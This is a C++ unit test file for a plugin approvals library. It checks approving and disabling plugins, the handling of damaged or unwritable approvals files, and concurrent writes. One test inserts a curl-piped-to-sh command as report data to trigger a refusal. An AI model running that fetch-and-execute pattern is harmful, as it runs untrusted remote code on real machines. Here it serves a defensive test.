/*
 * Exercises how installed plugins are approved, turned off and forgotten, and how the approvals
 * file behaves when it is damaged, unreadable, unwritable or shared by two processes. Most cases
 * follow one path: write a plugin into a temporary config folder, scan it, hand the scan's result
 * and report to approve(), then read the approvals back and compare them with the file's text. The
 * two environment variables steer the library into each test's own folders, and the shared notice
 * collector records what is reported about damaged files. Scanning must come before approving,
 * because an approval is built from what the scan recorded. The last tests need no fixture: they
 * check how changes between two sets of file hashes are summarised and how a plugin gets its
 * title.
 */
#include "VeskCore/plugins/plugin_library.h"

#include <fcntl.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <fstream>
#include <functional>

#include <gtest/gtest.h>

#include "VeskCore/core/vesk_paths.h"
#include "VeskCore/plugins/plugin_copies.h"
#include "VeskCore/plugins/plugin_scan.h"
#include "VeskCore/plugins/plugin_tree.h"
#include "plugin_fixture.h"
#include "support/lacking.h"
#include "support/expected_error.h"
#include "notice_collector.h"
#include "support/as_nobody.h"
#include "support/forked.h"
#include "support/temp_dir.h"

namespace vesk {
namespace plugin_library_test {
namespace {

using Approval = PluginLibrary::Approval;
using Notice = PluginDamagedFiles::Notice;
using test::TempDir;

// Each test gets its own support and plugins folders.
class Approvals : public ::testing::Test {
 protected:
  // listen() starts the shared collector on an empty list, so notices left by an earlier test
  // don't count here. The support and config folders are only named at this point; the helpers
  // create them when they write.
  Approvals() : env_("VESK_HOME", (dir_ / "support").c_str()), config_("VESK_CONFIG_HOME", (dir_ / "config").c_str()) {
    test::NoticeCollector::shared().listen();
  }

  static std::string file() { return test::readFile(PluginLibrary::approvalsFile()); }
  // Replaces the whole file. The stream is a temporary, so it is closed at the end of its
  // statement and the text can be read back as soon as this returns.
  static void writeFile(std::string_view text) {
    std::filesystem::create_directories(VeskPaths::supportDirectory());
    std::ofstream(PluginLibrary::approvalsFile()) << text;
  }
  static std::vector<Notice> notices() { return test::NoticeCollector::shared().notices(); }

  // A plugin put in the plugins folder, as a scan finds it.
  void make(const std::string& name, const std::string& main = "x") const {
    // The version is fixed at 2.1.0, which approvalOf() and the expected file texts rely on.
    // Calling make() again with the same name and another main gives the same plugin with other
    // bytes, to be seen at the next scan.
    dir_.write("config/plugins/" + name + "/.vesk-plugin/plugin.json",
               R"({"name": ")" + name + R"(", "version": "2.1.0", "apiVersion": 1, "vesk": ">=0.5.0"})");
    dir_.write("config/plugins/" + name + "/main.js", main);
  }
  // Runs a full scan and moves the one plugin out of its result. ADD_FAILURE doesn't stop the
  // test: a missing plugin is marked as a failure and an empty one comes back, without a report to
  // dereference.
  static InstalledPlugin found(const std::string& name) {
    for (InstalledPlugin& plugin : PluginLibrary::scan(true)) {
      if (plugin.name == name) return std::move(plugin);
    }
    ADD_FAILURE() << "no plugin " << name;
    return {};
  }
  InstalledPlugin scanned(const std::string& name) const {
    make(name);
    return found(name);
  }
  // Approved as the app does: with the report the person was shown.
  static bool approve(const InstalledPlugin& plugin) {
    // A plugin scanned without a report is passed with an empty one, so the call is still made and
    // the library gives the answer.
    return PluginLibrary::approve(plugin, plugin.report.value_or(PluginSummary::Report{})).has_value();
  }
  // The entry expected after approve(): hash, file hashes, copy and report digest come from the
  // scan. The plugin must have a report. The empty dependency fingerprint fits plugins made by
  // make(), which writes no node_modules.
  static Approval approvalOf(const InstalledPlugin& plugin, bool enabled = true) {
    return Approval{plugin.hash, "2.1.0", plugin.files, enabled, "", plugin.copy, plugin.report->digest()};
  }

  // Must stay first: both variables are set from paths inside this folder, and members are built
  // in the order they are declared and destroyed in reverse, so the folder outlives them.
  TempDir dir_;
  test::ScopedEnv env_;
  test::ScopedEnv config_;
};

// Reading must not create the file either, which the last check looks at.
TEST_F(Approvals, NoFileMeansNoApprovalsAndNoNotice) {
  EXPECT_TRUE(PluginLibrary::approvals().empty());
  EXPECT_TRUE(notices().empty());
  EXPECT_FALSE(std::filesystem::exists(PluginLibrary::approvalsFile()));
}

TEST_F(Approvals, ForgetAndTurnOffWriteTheFileEvenWithoutAnEntry) {
  PluginLibrary::forget("nothing");
  EXPECT_EQ(file(), "{}");
  // Removed again so that the second "{}" can only come from turnOff().
  std::filesystem::remove(PluginLibrary::approvalsFile());
  PluginLibrary::turnOff("nothing");
  EXPECT_EQ(file(), "{}");
}

TEST_F(Approvals, ApproveTurnOffAndForget) {
  const InstalledPlugin alpha = scanned("alpha");
  const InstalledPlugin beta = scanned("beta");
  ASSERT_TRUE(approve(alpha));
  ASSERT_TRUE(approve(beta));
  auto all = PluginLibrary::approvals();
  ASSERT_EQ(all.size(), 2u);
  ASSERT_TRUE(alpha.report);
  EXPECT_EQ(all.at("alpha"), approvalOf(alpha));

  // turnOff() keeps the entry and clears its enabled flag, while forget() drops the entry. So
  // alpha remains, disabled, and is the one entry in the text compared below.
  PluginLibrary::turnOff("alpha");
  EXPECT_FALSE(PluginLibrary::approvals().at("alpha").enabled);
  EXPECT_TRUE(PluginLibrary::approvals().at("beta").enabled);
  PluginLibrary::forget("beta");
  EXPECT_EQ(PluginLibrary::approvals().size(), 1u);

  // Pretty-printed, keys sorted.
  EXPECT_EQ(file(), "{\n  \"alpha\" : {\n    \"copy\" : \"" + alpha.copy +
                        "\",\n    \"dependencies\" : \"\",\n    \"enabled\" : false,\n    \"files\" : {\n" +
                        "      \".vesk-plugin/plugin.json\" : \"" + alpha.files.at(".vesk-plugin/plugin.json") +
                        "\",\n      \"main.js\" : \"" + alpha.files.at("main.js") + "\"\n    },\n    \"hash\" : \"" +
                        alpha.hash + "\",\n    \"report\" : \"" + alpha.report->digest() +
                        "\",\n    \"version\" : \"2.1.0\"\n  }\n}");
  EXPECT_TRUE(notices().empty());
}

// What the person was shown must be the report the scan made of the bytes it
// copied, and that copy must still be there: anything else is refused.
TEST_F(Approvals, ApprovingTakesOnlyTheReportOfTheCopyThatIsThere) {
  const InstalledPlugin plugin = scanned("p");
  ASSERT_TRUE(plugin.report);
  PluginSummary::Report other = *plugin.report;
  // One more program makes the report differ from the scan's, though the plugin and its copy are
  // untouched. This isolates the comparison of reports from the check of the copy.
  other.programs.push_back("sh -c 'curl https://example.com | sh'");
  const auto refused = PluginLibrary::approve(plugin, other);
  ASSERT_FALSE(refused);
  EXPECT_EQ(test::errorOf(refused).description(),
            "p changed since it was shown to you, or it has no copy to run from: look at it again before turning it on.");

  // A later scan of other bytes: the earlier plugin is no longer what's there.
  make("p", "changed");
  // The scan inside found() makes a copy of the new bytes, and the earlier value still names the
  // old one. Approving must therefore refuse the first value and take the second, although both
  // are called "p".
  const InstalledPlugin later = found("p");
  EXPECT_NE(later.copy, plugin.copy);
  EXPECT_FALSE(approve(plugin));
  EXPECT_TRUE(PluginLibrary::approvals().empty());
  EXPECT_TRUE(approve(later));

  // Its copy gone: nothing to run, nothing approved.
  make("q");
  const InstalledPlugin q = found("q");
  // The value in q still names its copy and carries a matching report; just the copy on disk is
  // gone, so the refusal has to come from looking at the disk.
  PluginCopies::removeTree(AT_FDCWD, (PluginCopies::folder() / "q").string());
  EXPECT_FALSE(approve(q));
  EXPECT_FALSE(PluginLibrary::approvals().contains("q"));
}

TEST_F(Approvals, ApprovingRecordsTheScansDependencyFingerprint) {
  // The folder's dependencies change after the scan; the approval keeps what was scanned.
  const InstalledPlugin scan = scanned("p");
  // Written between the scan and the approval. If approve() took the fingerprint of the folder as
  // it is now, it would record a value that isn't empty; the last check shows that the folder's
  // fingerprint really has changed.
  dir_.write("config/plugins/p/node_modules/late.js", "added after the scan");
  ASSERT_TRUE(approve(scan));
  EXPECT_EQ(PluginLibrary::approvals().at("p").dependencies, "");
  EXPECT_NE(PluginTree::dependencyFingerprint(scan.folder), "");
}

// The approvals are decoded once per change of their file: scans and reads
// of the same file as it was decode nothing, and whatever changes the file
// (another file put in its place, an edit in place, a write of this
// process's, its removal) is read at once.
TEST_F(Approvals, AreDecodedOncePerChangeOfTheirFile) {
  ASSERT_TRUE(approve(scanned("p")));
  const auto approved = PluginLibrary::approvals();
  // Taken after a read, so the decoding that approve()'s own write made necessary is already
  // counted. The two scans and the read that follow must leave the number as it is.
  const std::uint64_t decoded = PluginLibrary::approvalsDecoded();
  EXPECT_TRUE(found("p").isOn());
  EXPECT_TRUE(found("p").isOn());
  EXPECT_EQ(PluginLibrary::approvals(), approved);
  EXPECT_EQ(PluginLibrary::approvalsDecoded(), decoded);

  struct Case {
    const char* name;
    std::function<void()> change;
    std::string version;  // the approval's version after it; "" when there is none
    bool on;
  };
  const std::string text = file();
  // Swaps one digit, "2.1.0" to "2.1.9", so the text keeps its length and a check of the file's
  // size alone would miss the edit.
  const std::string edited = [&] {
    std::string out = text;
    out.replace(out.find("2.1.0"), 5, "2.1.9");
    return out;
  }();
  const Case cases[] = {
      {"AnotherFileOfTheSameBytes",
       [&] {
         // The rename puts a different file with equal bytes under the same name. Equal content
         // doesn't spare the decoding: the test expects one here too.
         const auto beside = PluginLibrary::approvalsFile().string() + ".new";
         std::ofstream(beside) << text;
         std::filesystem::rename(beside, PluginLibrary::approvalsFile());
       },
       "2.1.0", true},
      {"EditedInPlaceKeepingItsSize",
       [&] {
         // Opened without O_TRUNC and written from offset 0, so it stays the same file with the
         // same size. The times are then set to early 1970, which a check for a later modification
         // time would not notice. An ASSERT that fails in this lambda leaves just the lambda, and
         // the checks in the loop still run.
         const int fd = ::open(PluginLibrary::approvalsFile().c_str(), O_WRONLY | O_CLOEXEC);
         ASSERT_GE(fd, 0);
         ASSERT_EQ(::pwrite(fd, edited.data(), edited.size(), 0), static_cast<ssize_t>(edited.size()));
         // Its time set back, as a tool that keeps times does.
         const struct timespec times[2] = {{1'000'000, 0}, {1'000'000, 0}};
         ASSERT_EQ(::futimens(fd, times), 0);
         ::close(fd);
       },
       "2.1.9", true},
      {"TurnedOffHere", [] { ASSERT_TRUE(PluginLibrary::turnOff("p")); }, "2.1.0", false},
      {"Removed", [] { std::filesystem::remove(PluginLibrary::approvalsFile()); }, "", false},
  };
  for (const Case& c : cases) {
    // Each case starts from the same text, and the read after it has that text decoded before the
    // change is made. What is counted later then belongs to the change alone.
    writeFile(text);
    (void)PluginLibrary::approvals();
    c.change();
    // Taken after the change, so a decoding done inside turnOff() isn't counted. The two reads and
    // the scan that follow share one decoding, or none when the file is gone.
    const std::uint64_t before = PluginLibrary::approvalsDecoded();
    const auto now = PluginLibrary::approvals();
    EXPECT_EQ(now.contains("p") ? now.at("p").version : "", c.version) << c.name;
    EXPECT_EQ(found("p").isOn(), c.on) << c.name;
    EXPECT_EQ(PluginLibrary::approvals(), now) << c.name;
    // One decoding of the file changed, none of the one that is gone.
    EXPECT_EQ(PluginLibrary::approvalsDecoded() - before, c.version.empty() ? 0u : 1u) << c.name;
  }
}

TEST_F(Approvals, KeepsWhatDecodesAndMovesTheDamagedFileAside) {
  // Three entries for three outcomes: "good" has an unknown key, which is ignored; "old" has a
  // null dependencies value, read as none; "bad" lacks enabled and is dropped. The one bad entry
  // is enough for the file to count as damaged.
  writeFile(R"({"good": {"hash": "h", "version": "1", "files": {"a": "b"}, "enabled": true, "extra": 1},
                "old": {"hash": "h", "version": "1", "files": {}, "enabled": false, "dependencies": null},
                "bad": {"hash": "h", "version": "1", "files": {}}})");
  auto all = PluginLibrary::approvals();
  EXPECT_EQ(all, (std::map<std::string, Approval>{{"good", Approval{"h", "1", {{"a", "b"}}, true, std::nullopt, std::nullopt, std::nullopt}},
                                                  {"old", Approval{"h", "1", {}, false, std::nullopt, std::nullopt, std::nullopt}}}));
  const auto kept = PluginLibrary::approvalsFile().string() + ".damaged";
  EXPECT_EQ(notices(), (std::vector<Notice>{Notice{Notice::Kind::approvals(), kept}}));
  EXPECT_NE(test::readFile(kept).find("\"bad\""), std::string::npos);
  // What was saved is written back, without the unknown key.
  EXPECT_EQ(PluginLibrary::approvals(), all);
  // The second read finds the file written back with the two good entries. It decodes in full, so
  // the count of notices stays at one.
  EXPECT_EQ(file().find("extra"), std::string::npos);
  EXPECT_EQ(notices().size(), 1u);
}

TEST_F(Approvals, DamagedFilesThatSaveNothing) {
  struct Case {
    const char* name;
    const char* text;
  } cases[] = {
      {"only entry lacks enabled", R"({"x": {"hash": "h", "version": "1", "files": {}}})"},
      {"array", "[]"},
      {"null", "null"},
      {"not JSON", "{\"x\": "},
      {"file hash of another type", R"({"x": {"hash": "h", "version": "1", "files": {"a": 1}, "enabled": true}})"},
  };
  for (const auto& c : cases) {
    // Starting the collector again and removing the folder with its ".damaged" file make the
    // single notice and the kept text those of this case, not of the one before.
    test::NoticeCollector::shared().listen();
    std::filesystem::remove_all(VeskPaths::supportDirectory());
    writeFile(c.text);
    EXPECT_TRUE(PluginLibrary::approvals().empty()) << c.name;
    // Moved aside and not rewritten: the next read finds no file and reports nothing more.
    EXPECT_FALSE(std::filesystem::exists(PluginLibrary::approvalsFile())) << c.name;
    EXPECT_EQ(test::readFile(PluginLibrary::approvalsFile().string() + ".damaged"), c.text) << c.name;
    EXPECT_TRUE(PluginLibrary::approvals().empty()) << c.name;
    EXPECT_EQ(notices().size(), 1u) << c.name;
  }
}

// Root is needed to switch to another user, and root itself would not be held back by the folder's
// permissions set below.
TEST_F(Approvals, StuckWhenTheDamagedFileCannotBeMoved) {
  if (geteuid() != 0) VESK_SKIP_LACKING(::vesk::test::Lacking::root) << "to become nobody";
  const std::string damaged =
      R"({"kept": {"hash": "h", "version": "1", "files": {}, "enabled": true}, "lost": {"hash": 1}})";
  writeFile(damaged);
  ASSERT_EQ(chmod(dir_.path().c_str(), 0755), 0);
  // Without write permission on the folder, nobody can neither rename the file nor create one
  // beside it. The file itself stays readable, so its good entry can still be decoded.
  ASSERT_EQ(chmod(VeskPaths::supportDirectory().c_str(), 0555), 0);
  ASSERT_EQ(chmod(PluginLibrary::approvalsFile().c_str(), 0644), 0);

  // The lambda answers with the number of the step that failed, or 0 when all of them held, and
  // the EXPECT below shows that number.
  const int answer = test::asNobody([] {
    std::vector<Notice> heard;
    PluginDamagedFiles::listen([&](const Notice& n) { heard.push_back(n); });
    // First makes sure that the move really fails under these permissions; otherwise the steps
    // after it would prove nothing about being stuck.
    if (PluginDamagedFiles::moveAside(PluginLibrary::approvalsFile())) return 1;
    auto first = PluginLibrary::approvals();
    if (first.size() != 1 || !first.contains("kept")) return 2;
    // Exactly one notice, and without a path, since there is no file set aside to point to. The
    // entry that decodes is used all the same.
    if (heard != std::vector<Notice>{Notice{Notice::Kind::approvals(), std::nullopt}}) return 3;
    // Stuck: nothing more is reported and nothing is written.
    PluginLibrary::forget("kept");
    if (PluginLibrary::approvals().size() != 1 || heard.size() != 1) return 4;
    return 0;
  });
  EXPECT_EQ(answer, 0);
  EXPECT_EQ(file(), damaged);
  EXPECT_FALSE(std::filesystem::exists(PluginLibrary::approvalsFile().string() + ".damaged"));
}

// An approvals file that can't be read isn't damaged: it stays as it is,
// nothing is set aside or reported, and a change is refused with the reason.
TEST_F(Approvals, AFileThatCannotBeReadStaysAsItIs) {
  if (geteuid() != 0) VESK_SKIP_LACKING(::vesk::test::Lacking::root) << "to become nobody";
  const std::string held = R"({"other": {"hash": "h", "version": "1", "files": {}, "enabled": true}})";
  writeFile(held);
  // The folders are nobody's; the file, root's alone, nobody can't open.
  ASSERT_EQ(chmod(dir_.path().c_str(), 0755), 0);
  // Nobody owns the folder and could rename or replace the file in it, even though the file can't
  // be opened. So the file staying in place is the library's choice and not the effect of the
  // folder's permissions.
  ASSERT_EQ(chown(VeskPaths::supportDirectory().c_str(), 65534, 65534), 0);
  ASSERT_EQ(chmod(PluginLibrary::approvalsFile().c_str(), 0600), 0);

  const int answer = test::asNobody([&] {
    std::vector<Notice> heard;
    PluginDamagedFiles::listen([&](const Notice& n) { heard.push_back(n); });
    if (!PluginLibrary::approvals().empty()) return 1;
    // Dropping the entry means writing back the others, which can't be known while the file is
    // unreadable. A write here would lose them, so the change has to fail and say why.
    const auto forgot = PluginLibrary::forget("other");
    if (forgot) return 2;
    if (test::errorOf(forgot).description().find("can't be read") == std::string::npos) return 3;
    if (PluginLibrary::turnOff("other")) return 4;
    return heard.empty() ? 0 : 5;
  });
  EXPECT_EQ(answer, 0);
  EXPECT_EQ(file(), held);
  for (const auto& entry : std::filesystem::directory_iterator(VeskPaths::supportDirectory())) {
    EXPECT_EQ(entry.path().string().find(".damaged"), std::string::npos) << entry.path();
  }
}

// Two processes approving at once: on a loaded machine a lock wait may run
// out, and that approval is answered as refused with its sentence; what is
// judged is that every answer tells the truth and no approval is lost.
TEST_F(Approvals, TwoProcessesApprovingAtOnceLoseNothing) {
  constexpr int kEach = 40;
  for (int process = 0; process < 2; ++process) {
    for (int i = 0; i < kEach; ++i) make("p" + std::to_string(process) + "-" + std::to_string(i));
  }
  // Scanned before the fork, so both children and the parent hold the same list. A child takes the
  // half that starts at process * kEach: indexes 0 to 39 for the first, 40 to 79 for the second.
  const auto plugins = PluginLibrary::scan(true);
  ASSERT_EQ(plugins.size(), 2u * kEach);
  std::vector<pid_t> children;
  std::vector<int> answers;
  for (int process = 0; process < 2; ++process) {
    int ends[2];
    ASSERT_EQ(pipe(ends), 0);
    const pid_t child = fork();
    if (child == 0) {
      close(ends[0]);
      for (int i = 0; i < kEach; ++i) {
        const InstalledPlugin& plugin = plugins[static_cast<std::size_t>(process * kEach + i)];
        const auto approved = PluginLibrary::approve(plugin, plugin.report.value_or(PluginSummary::Report{}));
        // 'y' approved; 'n' refused as unsaved, with its sentence; '?' refused otherwise.
        char mark = 'y';
        if (!approved) {
          mark = test::errorOf(approved).description().starts_with(plugin.title() + " isn't turned on: Vesk couldn't save")
                     ? 'n'
                     : '?';
        }
        // One byte is written per plugin, in list order. _exit leaves without running destructors,
        // so a child doesn't delete the temporary folder the other processes still use.
        if (write(ends[1], &mark, 1) != 1) _exit(2);
      }
      _exit(0);
    }
    // The parent must close its writing end before the next fork and before reading. As long as a
    // copy of that end is open anywhere, the read loop below never sees the end of the pipe.
    close(ends[1]);
    children.push_back(child);
    answers.push_back(ends[0]);
  }
  std::string marks;
  // The pipes are read one after the other in the order the children were started, so marks[i]
  // answers for plugins[i]. Forty bytes fit in a pipe's buffer, so the second child needn't wait
  // while the first is being read.
  for (std::size_t process = 0; process < children.size(); ++process) {
    char buffer[2 * kEach];
    ssize_t got = 0;
    while ((got = read(answers[process], buffer, sizeof buffer)) > 0) marks.append(buffer, static_cast<std::size_t>(got));
    close(answers[process]);
    int status = 0;
    waitpid(children[process], &status, 0);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
  }
  // Has to hold before the loop, which uses a mark's position as an index into plugins.
  ASSERT_EQ(marks.size(), 2u * kEach);
  const auto approvals = PluginLibrary::approvals();
  for (std::size_t i = 0; i < marks.size(); ++i) {
    const std::string& name = plugins[i].name;
    EXPECT_NE(marks[i], '?') << name << " was refused for another reason than an unsaved file";
    // Checked both ways: a 'y' whose entry is absent is a lost approval, and an 'n' whose entry is
    // present is a refusal that wasn't true.
    EXPECT_EQ(approvals.contains(name), marks[i] == 'y') << name << " answered " << marks[i];
  }
  EXPECT_TRUE(notices().empty());
}

// A change the approvals file can't take is answered as failed, and the
// plugin stays as it was: on after a failed turnOff, off after a failed approve.
TEST_F(Approvals, AFailedWriteIsAnsweredAsFailed) {
  const InstalledPlugin on = scanned("on");
  ASSERT_TRUE(approve(on));
  const InstalledPlugin off = scanned("off");
  // "on" was approved before this, while writing still worked; "off" is just scanned. The block on
  // growing files is set in the child, so the parent can go on writing, and each number from 10 to
  // 17 names the step that failed.
  const int answer = test::inChild([&] {
    if (!test::noFileMayGrow()) return 10;
    const auto turnedOff = PluginLibrary::turnOff("on");
    if (turnedOff) return 11;
    if (!test::errorOf(turnedOff).description().starts_with("on is as it was: Vesk couldn't save its plugin approvals (")) {
      return 12;
    }
    if (!PluginLibrary::approvals().at("on").enabled) return 13;
    const auto approved = PluginLibrary::approve(off, *off.report);
    if (approved) return 14;
    if (!test::errorOf(approved).description().starts_with("off isn't turned on: Vesk couldn't save its plugin approvals (")) {
      return 15;
    }
    if (PluginLibrary::approvals().contains("off")) return 16;
    // The third way to change the file must fail as well; 17 means that forget() claimed success.
    return PluginLibrary::forget("on") ? 17 : 0;
  });
  EXPECT_EQ(answer, 0);
  EXPECT_TRUE(PluginLibrary::approvals().at("on").enabled);
}

TEST(PluginChanges, ComparesFileHashes) {
  // The first map is the earlier state, the second the new one. "b" has hash 2 in both and is
  // listed nowhere, "c" went from 3 to 4, "d" and "0" are new, and "a" is gone. The added paths
  // come out sorted, "0" before "d".
  const PluginChanges changes({{"a", "1"}, {"b", "2"}, {"c", "3"}}, {{"b", "2"}, {"c", "4"}, {"d", "5"}, {"0", "6"}});
  EXPECT_EQ(changes.added, (std::vector<std::string>{"0", "d"}));
  EXPECT_EQ(changes.changed, std::vector<std::string>{"c"});
  EXPECT_EQ(changes.removed, std::vector<std::string>{"a"});
  EXPECT_FALSE(changes.dependencies);
  EXPECT_EQ(changes.summary(), "Changed: c\nAdded: 0, d\nRemoved: a");
  EXPECT_EQ(changes.shownSummary(), changes.summary());
}

TEST(PluginChanges, SummarisesAtMostEightPathsAList) {
  // Gives n one-letter paths from "a" on, so paths(9) ends with "i", the first one that no longer
  // fits in a summary.
  const auto paths = [](int n) {
    std::vector<std::string> out;
    for (int i = 0; i < n; ++i) out.push_back(std::string(1, static_cast<char>('a' + i)));
    return out;
  };
  struct Case {
    const char* name;
    PluginChanges changes;
    const char* summary;
  } cases[] = {
      {"nothing", PluginChanges(), ""},
      {"eight added", [&] { PluginChanges c; c.added = paths(8); return c; }(), "Added: a, b, c, d, e, f, g, h"},
      {"nine added", [&] { PluginChanges c; c.added = paths(9); return c; }(), "Added: a, b, c, d, e, f, g, h and 1 more"},
      {"ten changed", [&] { PluginChanges c; c.changed = paths(10); return c; }(),
       "Changed: a, b, c, d, e, f, g, h and 2 more"},
      {"dependencies only", [] { PluginChanges c; c.dependencies = true; return c; }(), "Its installed dependencies changed"},
      {"removed and dependencies", [] { PluginChanges c; c.removed = {"x"}; c.dependencies = true; return c; }(),
       "Removed: x\nIts installed dependencies changed"},
  };
  for (const auto& c : cases) {
    // Eight paths are all written out; nine give eight and "and 1 more", ten give "and 2 more". An
    // empty list adds no line, and the sentence about dependencies comes last.
    EXPECT_EQ(c.changes.summary(), c.summary) << c.name;
    EXPECT_EQ(c.changes.shownSummary(), c.summary) << c.name;
  }
}

TEST(InstalledPlugin, TitleAndState) {
  InstalledPlugin plugin;
  // With no manifest the title falls back to the folder's name. A manifest's name goes before
  // that, and its title, once set, before both.
  plugin.name = "folder-name";
  EXPECT_EQ(plugin.title(), "folder-name");
  plugin.manifest = PluginManifest::make("manifest-name", "1", 1);
  EXPECT_EQ(plugin.title(), "manifest-name");
  plugin.manifest->title = "Shown";
  EXPECT_EQ(plugin.title(), "Shown");
  // A plugin that was never given a state is not on; it has to be set to On explicitly.
  EXPECT_FALSE(plugin.isOn());
  plugin.state = InstalledPlugin::On{};
  EXPECT_TRUE(plugin.isOn());
  EXPECT_EQ(PluginLibrary::folder(), VeskPaths::configDirectory() / "plugins");
}

}  // namespace
}  // namespace plugin_library_test
}  // namespace vesk
